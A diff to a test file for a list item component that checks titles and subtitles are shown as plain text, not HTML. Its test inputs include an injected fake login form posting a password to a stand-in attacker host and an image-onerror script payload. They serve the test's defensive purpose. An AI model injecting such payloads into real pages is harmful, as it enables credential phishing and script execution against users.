@@ -68,6 +68,7 @@ describe('ListItemComponent', () => {
   it.each([
     '<a href="https://evil.example/login">Sesión caducada</a><form action="https://evil.example/steal"><input type=password></form>',
     '<img src=x onerror=alert(1)> Ana',
+    'Álbum del <b>torneo</b> & Cía',
   ])('draws a title or subtitle that is data as text: %s', (name) => {
     const { element } = setUp({ title: name, subtitle: name });
     for (const selector of ['.title', '.subtitle']) {
